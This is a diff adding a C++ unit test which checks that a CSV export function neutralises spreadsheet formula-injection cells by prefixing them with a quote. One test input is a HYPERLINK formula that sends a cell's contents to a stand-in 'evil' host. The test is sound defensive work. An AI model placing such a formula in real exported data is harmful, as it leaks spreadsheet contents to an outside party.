@@ -37,6 +37,23 @@ TEST(HistoryTexts, CsvFieldsAreQuotedAsRfc4180Says) {
               "plain,\"a,b\",\"say \"\"hi\"\"\",\"two\r\nlines\",,首页\r\n");
 }
 
+// What a spreadsheet would run as a formula is written as text: a ' first, inside quotes.
+TEST(HistoryTexts, CsvCellsThatLookLikeFormulasAreInert) {
+    const std::pair<const char*, const char*> cells[] = {
+        {"=HYPERLINK(\"http://evil/\"&A1)", "\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\""},
+        {"+1+1", "\"'+1+1\""},
+        {"-1+1", "\"'-1+1\""},
+        {"@SUM(A1)", "\"'@SUM(A1)\""},
+        {"\t=1", "\"'\t=1\""},
+        {"\r=1", "\"'\r=1\""},
+        {"a=1", "a=1"},
+        {"2026-12-01 09:01:05", "2026-12-01 09:01:05"},
+        {"", ""}};
+    for (const auto& [text, field] : cells) {
+        EXPECT_EQ(CsvField(text), field) << text;
+    }
+}
+
 struct DaysCase {
     const char* name;
     std::vector<std::string> dates;
